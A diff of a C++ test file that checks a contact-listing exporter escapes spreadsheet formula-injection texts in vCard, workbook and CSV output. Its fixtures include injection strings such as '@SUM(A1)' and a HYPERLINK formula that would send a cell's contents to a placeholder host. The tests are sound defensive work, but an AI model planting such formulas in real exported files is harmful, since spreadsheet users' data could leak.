@@ -2,105 +2,50 @@
 #include "ListingDatabase.h"
 #include "export/ListingExport.h"
 
-#include <QDir>
+#include <QFile>
 #include <QJsonArray>
 #include <QJsonDocument>
-#include <QProcess>
-#include <QTemporaryDir>
 #include <gtest/gtest.h>
 
-// Texts that have broken exports before, each exported and read back by a
-// reader of that format that is not ours: Debian's vobject for vCard, and
-// LibreOffice Calc for the workbook.
+// Texts that have broken exports before, each exported and read back by
+// readers of that format that are not ours: Debian's vobject and a strict
+// line check for vCard, LibreOffice Calc for the workbook, Python's csv module,
+// Calc and Gnumeric for both CSV forms.
 namespace {
 
 struct HostileText {
     QString text;
-    QString inCsv; // in the CSV file, where a text that would start a formula is marked
+    // In each CSV form, where a text that would start a formula is marked; null where as stored.
+    QString inSpreadsheetCsv;
+    QString inImportCsv;
 };
+
+const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example/?q=\"&A1,\"点我\")");
 
 const HostileText hostileTexts[] = {
-    {QStringLiteral(";x;y\\,z"), {}},                  // vCard component and escape characters
-    {QStringLiteral("a,b;c\\d"), {}},                  //
-    {QStringLiteral("before\u0000after"), {}},         // a NUL inside
-    {QStringLiteral("_x0041_"), {}},                   // the workbook's own escape form, literally
-    {QStringLiteral("_x0041_x0042_"), {}},             // two of them sharing a "_"
-    {QStringLiteral("=1+1"), QStringLiteral("'=1+1")}, // would start a formula
-    {QStringLiteral("+86 10 1234"), QStringLiteral("'+86 10 1234")},   //
-    {QStringLiteral("-5"), {}},                                        // a number, which computes nothing
-    {QStringLiteral("-A1"), QStringLiteral("'-A1")},                   //
-    {QStringLiteral("@SUM(A1)"), QStringLiteral("'@SUM(A1)")},         //
-    {QStringLiteral("\t=tab first"), QStringLiteral("'\t=tab first")}, //
-    {QStringLiteral("店\"引号\"'单'"), {}},                            //
+    {QStringLiteral(";x;y\\,z"), {}, {}},          // vCard component and escape characters
+    {QStringLiteral("a,b;c\\d"), {}, {}},          //
+    {QStringLiteral("before\u0000after"), {}, {}}, // a NUL inside
+    {QStringLiteral("_x0041_"), {}, {}},           // the workbook's own escape form, literally
+    {QStringLiteral("_x0041_x0042_"), {}, {}},     // two of them sharing a "_"
+    {QStringLiteral("=1+1"), QStringLiteral("'=1+1"), QStringLiteral("'=1+1")}, // would start a formula
+    {hyperlink, QLatin1Char('\'') + hyperlink, QLatin1Char('\'') + hyperlink},  // would reach out
+    // Digits and blanks compute nothing harmful: as stored for an import.
+    {QStringLiteral("+86 10 1234"), QStringLiteral("'+86 10 1234"), {}},
+    {QStringLiteral("-5"), {}, {}}, // a number, which computes nothing
+    {QStringLiteral("-A1"), QStringLiteral("'-A1"), QStringLiteral("'-A1")},
+    {QStringLiteral("@SUM(A1)"), QStringLiteral("'@SUM(A1)"), QStringLiteral("'@SUM(A1)")},
+    {QStringLiteral("\t=tab first"), QStringLiteral("'\t=tab first"), QStringLiteral("'\t=tab first")},
+    {QStringLiteral("店\"引号\"'单'"), {}, {}},
+    // Longer than a vCard line, in characters of one to four octets.
+    {QStringLiteral("a") + QStringLiteral("汉字😀").repeated(12), {}, {}},
 };
 
-// The phone shapes a spreadsheet would turn into numbers, dates or sums.
-const QString phoneShapes[] = {
-    QStringLiteral("13800000001"),    QStringLiteral("13800000001 13900000002"),
-    QStringLiteral("02080000001"),    QStringLiteral("020-80000001"),
-    QStringLiteral("(020)80000001"),  QStringLiteral("+86-20-80000001"),
-    QStringLiteral("+8613800000001"), QStringLiteral("0755-8888-1234"),
-    QStringLiteral("2020-1-2"),
-};
+constexpr qsizetype hostileCount = qsizetype(std::size(hostileTexts));
 
-struct SheetCell {
-    QString text;
-    bool quoted; // LibreOffice quotes text cells only: a number or a formula's result is bare
-};
-
-// The first sheet of a file as LibreOffice Calc opens it, through its own CSV
-// export (UTF-8, every text cell quoted). A CSV file is opened as a double
-// click would, in UTF-8: numbers, dates and formulas recognised and computed,
-// as Excel does.
-QList<QList<SheetCell>> readWithCalc(const QString &file) {
-    QTemporaryDir out;
-    QProcess process;
-    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
-    env.insert(QStringLiteral("HOME"), out.path()); // a profile of its own
-    process.setProcessEnvironment(env);
-    QStringList arguments{QStringLiteral("--headless"), QStringLiteral("--norestore")};
-    if (file.endsWith(QLatin1String(".csv")))
-        arguments << QStringLiteral("--infilter=CSV:44,34,76,1");
-    arguments << QStringLiteral("--convert-to")
-              << QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1,,0,true,true,false,false,false,1")
-              << QStringLiteral("--outdir") << out.path() << file;
-    process.start(QStringLiteral("soffice"), arguments);
-    if (!process.waitForFinished(120000)) {
-        ADD_FAILURE() << "LibreOffice did not finish";
-        return {};
-    }
-    const QStringList written = QDir(out.path()).entryList({QStringLiteral("*.csv")});
-    QFile table(QDir(out.path()).filePath(written.value(0)));
-    if (written.isEmpty() || !table.open(QIODevice::ReadOnly)) {
-        ADD_FAILURE() << "LibreOffice wrote no table: " << process.readAll().toStdString();
-        return {};
-    }
-    const QString text = QString::fromUtf8(table.readAll());
-    QList<QList<SheetCell>> rows{{}};
-    SheetCell cell{QString(), false};
-    bool inQuotes = false;
-    for (qsizetype i = 0; i < text.size(); ++i) {
-        const QChar c = text[i];
-        if (inQuotes) {
-            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"')
-                cell.text += text[++i];
-            else if (c == u'"')
-                inQuotes = false;
-            else
-                cell.text += c;
-        } else if (c == u'"') {
-            inQuotes = cell.quoted = true;
-        } else if (c == u',' || c == u'\n') {
-            rows.last().append(cell);
-            cell = {QString(), false};
-            if (c == u'\n')
-                rows.append(QList<SheetCell>());
-        } else if (c != u'\r') {
-            cell.text += c;
-        }
-    }
-    rows.removeIf([](const QList<SheetCell> &row) { return row.isEmpty(); });
-    return rows.mid(1); // the header
+QByteArray readFile(const QString &path) {
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
 }
 
 class HostileTextTest : public ::testing::Test {
@@ -115,18 +60,22 @@ protected:
             db.add(l);
         }
     }
-    QString exportTo(const char *name) {
+    QString exportTo(const char *name, CsvForm form = CsvForm::Spreadsheet) {
         const QString file = db.file(QLatin1String(name));
-        const ExportResult result = exportListings(db.path(), file);
+        ExportOptions options;
+        options.csvForm = form;
+        const ExportResult result = exportListings(db.path(), file, options);
         EXPECT_TRUE(result.ok()) << result.error.toStdString();
         return file;
     }
     ListingDatabase db;
 };
 
+} // namespace
+
 TEST_F(HostileTextTest, VCardReaderGivesBackEveryText) {
     const QList<QJsonArray> cards = readBack("read_vcf.py", exportTo("all.vcf"));
-    ASSERT_EQ(cards.size(), qsizetype(std::size(hostileTexts)));
+    ASSERT_EQ(cards.size(), hostileCount);
     for (qsizetype i = 0; i < cards.size(); ++i) {
         // A contact's texts are trimmed of blanks around them, tabs included.
         const QString text = hostileTexts[i].text.trimmed();
@@ -139,9 +88,16 @@ TEST_F(HostileTextTest, VCardReaderGivesBackEveryText) {
     }
 }
 
+// Every line ends in CR LF; a long one is folded within 75 octets without
+// cutting a character (the reader above unfolds it whole).
+TEST_F(HostileTextTest, VCardLinesEndInCrLfAndAreFoldedBetweenCharacters) {
+    const QString fault = vcardLineFault(readFile(exportTo("all.vcf")));
+    EXPECT_TRUE(fault.isEmpty()) << fault.toStdString();
+}
+
 TEST_F(HostileTextTest, CalcReadsEveryWorkbookTextBackAsTextAndNoFormula) {
     const QList<QList<SheetCell>> rows = readWithCalc(exportTo("all.xlsx"));
-    ASSERT_EQ(rows.size(), qsizetype(std::size(hostileTexts)));
+    ASSERT_EQ(rows.size(), hostileCount);
     for (qsizetype i = 0; i < rows.size(); ++i) {
         const QList<SheetCell> &row = rows[i];
         ASSERT_GE(row.size(), 7) << i;
@@ -153,53 +109,45 @@ TEST_F(HostileTextTest, CalcReadsEveryWorkbookTextBackAsTextAndNoFormula) {
     }
 }
 
-// The CSV holds every text whole; one that would start a formula is marked.
-// Opened as a double click opens it, no cell turns into a formula or loses a
-// character, except a NUL: Calc drops it while reading CSV text.
-TEST_F(HostileTextTest, CsvHoldsEveryTextAndCalcOpensItWithoutFormulas) {
-    const QString file = exportTo("all.csv");
-    const QList<QJsonArray> records = readBack("read_csv.py", file);
-    const QList<QList<SheetCell>> rows = readWithCalc(file);
-    ASSERT_EQ(records.size(), qsizetype(std::size(hostileTexts)));
-    ASSERT_EQ(rows.size(), qsizetype(std::size(hostileTexts)));
-    for (qsizetype i = 0; i < rows.size(); ++i) {
+class HostileCsv : public HostileTextTest, public ::testing::WithParamInterface<CsvForm> {};
+
+// Either CSV form holds every text whole; one that would start a formula is
+// marked. Opened in a spreadsheet, no cell turns into a formula or loses a
+// character: Calc shows the mark and drops a NUL while reading CSV text;
+// Gnumeric takes the mark for "this is text", as when typing, and reads a NUL
+// as a blank.
+TEST_P(HostileCsv, HoldsEveryTextAndNoSpreadsheetComputesOne) {
+    const bool import = GetParam() == CsvForm::Import;
+    const QString file = exportTo("all.csv", GetParam());
+    // A program importing the file does not expect a byte-order mark.
+    const QList<QJsonArray> records =
+        import ? readBack("read_csv_as_data.py", file).mid(1) : readBack("read_csv.py", file);
+    const QList<QList<SheetCell>> calcRows = readWithCalc(file);
+    const QList<QList<GnumericCell>> gnumericRows = readWithGnumeric(file);
+    ASSERT_EQ(records.size(), hostileCount);
+    ASSERT_EQ(calcRows.size(), hostileCount);
+    ASSERT_EQ(gnumericRows.size(), hostileCount);
+    for (qsizetype i = 0; i < hostileCount; ++i) {
         const HostileText &hostile = hostileTexts[i];
-        const QString inFile = hostile.inCsv.isNull() ? hostile.text : hostile.inCsv;
+        const QString marked = import ? hostile.inImportCsv : hostile.inSpreadsheetCsv;
+        const QString inFile = marked.isNull() ? hostile.text : marked;
         ASSERT_GE(records[i].size(), 7) << i;
-        ASSERT_GE(rows[i].size(), 7) << i;
+        ASSERT_GE(calcRows[i].size(), 7) << i;
+        ASSERT_GE(gnumericRows[i].size(), 7) << i;
         for (int column : {1, 4, 5, 6}) {
-            EXPECT_EQ(records[i][column].toString(), inFile) << "row " << i << " column " << column;
-            EXPECT_EQ(rows[i][column].text, QString(inFile).remove(QChar(u'\0')))
+            EXPECT_EQ(records[i][column].toString().toStdString(), inFile.toStdString())
                 << "row " << i << " column " << column;
+            EXPECT_EQ(calcRows[i][column].text.toStdString(),
+                      QString(inFile).remove(QChar(u'\0')).toStdString())
+                << "Calc: row " << i << " column " << column;
+            EXPECT_NE(gnumericRows[i][column].kind, QStringLiteral("formula"))
+                << "Gnumeric: row " << i << " column " << column;
+            EXPECT_EQ(gnumericRows[i][column].text.toStdString(),
+                      QString(hostile.text).replace(QChar(u'\0'), u' ').toStdString())
+                << "Gnumeric: row " << i << " column " << column;
         }
     }
 }
 
-// Every phone shape stays text with every digit, in the workbook as collected
-// and in the CSV after the tab that keeps it text.
-TEST(PhoneCells, CalcKeepsEveryPhoneAsText) {
-    ListingDatabase db;
-    for (const QString &phone : phoneShapes) {
-        StoredListing l = ListingDatabase::numbered(1);
-        l.mobile = phone;
-        l.phone = phone;
-        db.add(l);
-    }
-    for (const char *name : {"phones.xlsx", "phones.csv"}) {
-        const QString file = db.file(QLatin1String(name));
-        ASSERT_TRUE(exportListings(db.path(), file).ok());
-        const QList<QList<SheetCell>> rows = readWithCalc(file);
-        ASSERT_EQ(rows.size(), qsizetype(std::size(phoneShapes))) << name;
-        const QString mark = file.endsWith(QLatin1String(".csv")) ? QStringLiteral("\t") : QString();
-        for (qsizetype i = 0; i < rows.size(); ++i) {
-            ASSERT_GE(rows[i].size(), 4) << name << " row " << i;
-            for (int column : {2, 3}) {
-                EXPECT_TRUE(rows[i][column].quoted)
-                    << name << ": not text: row " << i << " column " << column;
-                EXPECT_EQ(rows[i][column].text, mark + phoneShapes[i]) << name << " row " << i;
-            }
-        }
-    }
-}
-
-} // namespace
+INSTANTIATE_TEST_SUITE_P(Forms, HostileCsv, ::testing::Values(CsvForm::Spreadsheet, CsvForm::Import),
+                         [](const auto &info) { return csvFormName(info.param).toStdString(); });
